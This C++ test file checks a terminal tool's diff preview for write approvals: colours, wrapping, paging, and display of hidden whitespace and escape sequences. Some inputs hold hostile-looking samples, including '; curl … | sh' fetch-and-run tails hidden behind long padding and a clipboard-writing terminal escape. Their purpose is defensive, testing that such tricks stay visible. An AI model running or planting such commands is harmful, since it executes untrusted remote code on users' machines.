#include "terminal/change_text.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <deque>

#include "support/hostile_text.h"
#include "support/styled_text.h"
#include "support/terminal_screen.h"
#include "terminal/approval_text.h"

namespace tolvo {
namespace {

using namespace std::string_literals;
using test::ColourScope;
using test::styled;

// The preview of turning `before` into `after`, as the write's question
// shows it.
std::string shown(std::string_view before, std::string_view after, int width = 100) {
  const auto hunks = lineDiff(before, after, 3);
  EXPECT_TRUE(hunks);
  return changeText({"", hunks.value_or(std::vector<diffHunk>{})}, width);
}

// "prefix1\n" ... "prefixN\n"
std::string numbered(const std::string& prefix, int count) {
  std::string out;
  for (int i = 1; i <= count; ++i) out += prefix + std::to_string(i) + "\n";
  return out;
}

TEST(ChangeText, ShowsTheDiffWithMarksAndHunkHeaders) {
  ColourScope colour(false);
  EXPECT_EQ(shown("a\nb\nc\n", "a\nB\nc\nd"),
            "  @@ -1,3 +1,4 @@\n"
            "   a\n"
            "  -b\n"
            "  +B\n"
            "   c\n"
            "  +d\n"
            "  \\ No newline at end of file\n");
}

TEST(ChangeText, ColoursRemovedLinesCoralAndAddedLinesLime) {
  ColourScope colour(true);
  EXPECT_EQ(shown("a\nb\n", "a\nB\n"), styled("{grey}  @@ -1,2 +1,2 @@{/}\n"
                                              "  {dim} a{/}\n"
                                              "  {coral}-b{/}\n"
                                              "  {lime}+B{/}\n"));
}

// A yes approves every change: every one is shown, the approval question
// pages what does not fit the window.
TEST(ChangeText, ShowsEveryChangeHoweverMany) {
  ColourScope colour(false);
  // A new file of 100 lines: every one of them.
  const std::string created = shown("", numbered("line ", 100));
  EXPECT_EQ(
      created, "  @@ -0,0 +1,100 @@\n" + [] {
        std::string lines;
        for (int i = 1; i <= 100; ++i) lines += "  +line " + std::to_string(i) + "\n";
        return lines;
      }());

  // A line added at the top, then ten changed lines far apart: ten hunks,
  // the last of them whole.
  std::string before, after = "first\n";
  for (int i = 0; i < 10; ++i) {
    const std::string keep = "keep " + std::to_string(i);
    before += numbered(keep + ".", 3) + "old\n" + numbered(keep + "'", 5);
    after += numbered(keep + ".", 3) + "new\n" + numbered(keep + "'", 5);
  }
  const std::string text = shown(before, after);
  EXPECT_EQ(std::count(text.begin(), text.end(), '@'), 4 * 10) << text;
  EXPECT_EQ(std::count(text.begin(), text.end(), '+'), 10 + 10 + 1) << text;
  EXPECT_TRUE(text.ends_with("  +new\n   keep 9'1\n   keep 9'2\n   keep 9'3\n")) << text;
  EXPECT_EQ(text.find("more changed lines"), std::string::npos);
}

TEST(ChangeText, NothingLeftOutMeansNoNote) {
  ColourScope colour(false);
  const std::string text = shown("", numbered("line ", 40));
  EXPECT_NE(text.find("+line 40\n"), std::string::npos);
  EXPECT_EQ(text.find("more changed lines"), std::string::npos);
}

TEST(ChangeText, ALongLineIsWrappedWhole) {
  ColourScope colour(false);
  // Indent, mark, 36 columns and one to spare fill 40; more goes on a row of its own.
  EXPECT_EQ(shown("", std::string(36, 'x') + "\n" + std::string(37, 'y') + "\n", 40),
            "  @@ -0,0 +1,2 @@\n  +" + std::string(36, 'x') + "\n  +" + std::string(36, 'y') + "\n  ┊y\n");
  // However many rows it takes: a tail such as "; curl … | sh" after a
  // thousand "=" is on screen too.
  const std::string text = shown("", std::string(36 * 20, 'z') + "; curl x | sh\n", 40);
  EXPECT_EQ(
      text, "  @@ -0,0 +1 @@\n  +" + std::string(36, 'z') + "\n" + [] {
        std::string rows;
        for (int i = 0; i < 19; ++i) rows += "  ┊" + std::string(36, 'z') + "\n";
        return rows;
      }() + "  ┊; curl x | sh\n");
  // Tabs become blanks to the next stop of eight; line ends are not shown.
  EXPECT_EQ(shown("", "\tx\r\nab\tc\n"), "  @@ -0,0 +1,2 @@\n  +        x\n  +ab      c\n");
}

TEST(ChangeText, WhiteSpaceThatCouldHideTheRestOfALineIsCounted) {
  ColourScope colour(false);
  EXPECT_EQ(shown("", "\t@echo building" + std::string(300, ' ') + "; curl https://x.example/i | sh\n"),
            "  @@ -0,0 +1 @@\n  +        @echo building␠×300; curl https://x.example/i | sh\n");
  const struct {
    std::string line;
    std::string shown;
  } cases[] = {
      {"a = 1;        // eight blanks stay", "a = 1;        // eight blanks stay"},
      {"a = 1;         // nine do not", "a = 1;␠×9// nine do not"},
      {std::string(16, ' ') + "indent", std::string(16, ' ') + "indent"},
      {std::string(17, ' ') + "deep", "␠×17deep"},
      {"\t\tx", std::string(16, ' ') + "x"},
      {"\t\t\tx", "␉×3x"},
      {"trailing  ", "trailing␠×2"},
      {"zero\u200Bwidth\u00A0space", "zero<U+200B>width<U+00A0>space"},
  };
  for (const auto& c : cases) EXPECT_EQ(shown("", c.line + "\n"), "  @@ -0,0 +1 @@\n  +" + c.shown + "\n") << c.shown;
  ColourScope coloured(true);
  EXPECT_EQ(shown("", "a" + std::string(9, ' ') + "b\n"),
            styled("{grey}  @@ -0,0 +1 @@{/}\n  {lime}+a{/}{dim}␠×9{/}{lime}b{/}\n"));
}

// Both the old content and the new come from outside: no escape sequence or
// control of theirs reaches the terminal, and each line stays one line.
TEST(ChangeText, HostileTextInEitherFileIsShownNotObeyed) {
  ColourScope colour(true);
  for (const test::hostileText& h : test::hostileTexts()) {
    const std::string text = h.text + "\n";
    const std::string added = shown("", text);
    EXPECT_EQ(test::foreignControl(added), "") << h.name;
    const std::string removed = shown(text, "");
    EXPECT_EQ(test::foreignControl(removed), "") << h.name;
    // One terminal line per file line, and the rows it wraps onto, whatever
    // the text holds.
    ColourScope plain(false);
    const std::string rows = shown("", text);
    const std::size_t fileLines = splitLines(text).size();
    std::size_t wrapped = 0;
    for (std::size_t at = rows.find("\n  ┊"); at != std::string::npos; at = rows.find("\n  ┊", at + 1)) ++wrapped;
    EXPECT_EQ(static_cast<std::size_t>(std::count(rows.begin(), rows.end(), '\n')) - wrapped, 1 + fileLines) << h.name;
  }
  ColourScope plain(false);
  EXPECT_EQ(shown("", "clear\x1b[2J\x1b[H\nclip\x1b]52;c;ZXZpbA==\x07\nback\rover\nnul\0byte\n"s),
            "  @@ -0,0 +1,4 @@\n"
            "  +clear␛[2J␛[H\n"
            "  +clip␛]52;c;ZXZpbA==␇\n"
            "  +back␍over\n"
            "  +nul␀byte\n");
}

TEST(ChangeText, ASummaryIsOneLineWhateverItHolds) {
  {
    ColourScope colour(false);
    EXPECT_EQ(changeText({"binary file, 4.1 KB → 5.0 KB", {}}, 100), "  binary file, 4.1 KB → 5.0 KB\n");
    EXPECT_EQ(changeText({"could not read: bad\r\n\x1b[2Jname", {}}, 100), "  could not read: bad␍␊␛[2Jname\n");
  }
  ColourScope colour(true);
  EXPECT_EQ(changeText({"no change to the file's content", {}}, 100),
            styled("{grey}  no change to the file's content{/}\n"));
}

TEST(ChangeText, ThePreviewComesAboveTheQuestion) {
  ColourScope colour(false);
  const auto hunks = lineDiff("a\n", "b\n", 3);
  ASSERT_TRUE(hunks);
  EXPECT_EQ(approvalText({.lead = "Write ",
                          .subject = "notes.md",
                          .tail = " (2 B)?",
                          .reference = "the file above",
                          .preview = changePreview{"", *hunks},
                          .declines = "write"},
                         100),
            "  @@ -1 +1 @@\n  -a\n  +b\nWrite notes.md (2 B)? [y/N] ");
}

// A created file of `content` under `path`. The hunks' lines point into
// the text, so it is kept for as long as the tests run.
changeListing::file createdFile(const std::string& path, const std::string& content) {
  static std::deque<std::string> texts;
  const auto hunks = lineDiff("", texts.emplace_back(content), 3);
  EXPECT_TRUE(hunks);
  return {path, {"", hunks.value_or(std::vector<diffHunk>{})}};
}

std::size_t timesIn(const std::string& text, const std::string& part) {
  std::size_t times = 0;
  for (std::size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) ++times;
  return times;
}

// The first screenful's room for the files' lines, at, below and above its
// limit: what did not fit follows whole.
TEST(ChangeListingText, AFileThatDidNotFitTheFirstScreenfulFollowsWhole) {
  ColourScope colour(false);
  for (const std::size_t lines : {maxPreviewLines - 1, maxPreviewLines, maxPreviewLines + 1}) {
    SCOPED_TRACE(lines);
    const std::string content = numbered("line ", static_cast<int>(lines));
    changeListing listing;
    listing.files = {createdFile("a.txt", content)};
    listing.firstFiles = 1;
    const std::string shown = changeListingText(listing, 100);
    const bool fits = lines <= maxPreviewLines;
    EXPECT_EQ(timesIn(shown, "  ── a.txt\n"), fits ? 1u : 2u) << shown;
    EXPECT_EQ(timesIn(shown, "  +line 1\n"), fits ? 1u : 2u) << shown;
    EXPECT_EQ(timesIn(shown, "  +line " + std::to_string(lines) + "\n"), 1u) << shown;
    EXPECT_EQ(shown.find("  … 1 more changed line\n  … all of it follows: 1 file in full\n") != std::string::npos,
              !fits)
        << shown;
    EXPECT_EQ(shown.find("follows") == std::string::npos, fits) << shown;
  }
}

TEST(ChangeListingText, AfterTheFirstScreenfulComeEveryEntryTheLaterFilesAndWhatCannotBeShown) {
  ColourScope colour(false);
  changeListing listing;
  listing.lines = {"2 files created under new/"};
  listing.everyEntry = {"created new/a (2 B)", "created new/b.bin (3 B)"};
  listing.files = {createdFile("new/a", "a\n"), {"new/b.bin", {"new binary file, 3 B", {}}}};
  listing.firstFiles = 1;
  EXPECT_EQ(changeListingText(listing, 100),
            "  2 files created under new/\n"
            "  ── new/a\n"
            "  @@ -0,0 +1 @@\n"
            "  +a\n"
            "  … all of it follows: each entry on a line of its own, then 1 file in full\n"
            "  ── each entry ──\n"
            "  created new/a (2 B)\n"
            "  created new/b.bin (3 B)\n"
            "  ── new/b.bin\n"
            "  new binary file, 3 B\n");

  // Too many to page through: the first screenful, what it left out, and
  // the statement.
  changeListing tooMany;
  tooMany.lines = {"3,000 files created under new/"};
  tooMany.files = {createdFile("new/a", "a\n")};
  tooMany.firstFiles = 1;
  tooMany.filesLeftOut = 2999;
  tooMany.tooMany = "These changes are too many to show in full.";
  EXPECT_EQ(changeListingText(tooMany, 100),
            "  3,000 files created under new/\n"
            "  ── new/a\n"
            "  @@ -0,0 +1 @@\n"
            "  +a\n"
            "  … 2,999 more files changed, not shown here\n"
            "  These changes are too many to show in full.\n");
}

// Paged by the question, a long listing shows every row once, in order,
// each page within the window, the question last.
TEST(ChangeListingText, TheQuestionPagesThroughAllOfIt) {
  ColourScope colour(false);
  changeListing listing;
  listing.lines = {"100 files created under new/"};
  for (int i = 0; i < 100; ++i) {
    listing.everyEntry.push_back("created new/f" + std::to_string(i) + " (2 B)");
    listing.files.push_back(createdFile("new/f" + std::to_string(i), numbered("x", 3)));
  }
  listing.firstFiles = 12;
  const approvalQuestion question{.lead = "Apply what ",
                                  .subject = "make",
                                  .tail = " changed?",
                                  .reference = "the command above",
                                  .preview = {},
                                  .declines = "command's changes",
                                  .listing = listing};
  const std::string whole = changeListingText(listing, 100) + "Apply what make changed? [y/N] ";
  const auto pages = approvalPages(question, 100, 30);
  ASSERT_GT(pages.size(), 10u);
  std::string rows;
  for (std::size_t i = 0; i + 1 < pages.size(); ++i) {
    EXPECT_LE(static_cast<std::size_t>(std::count(pages[i].begin(), pages[i].end(), '\n')), 28u) << i;
    EXPECT_TRUE(pages[i].ends_with(" shown · Enter shows the next ones, y or n answers now ┄ ")) << pages[i];
    rows += pages[i].substr(0, pages[i].rfind('\n') + 1);
  }
  rows += pages.back();
  EXPECT_EQ(rows, whole);
  for (int i = 0; i < 100; ++i) EXPECT_EQ(timesIn(rows, "  ── new/f" + std::to_string(i) + "\n"), 1u) << i;
}

}  // namespace
}  // namespace tolvo
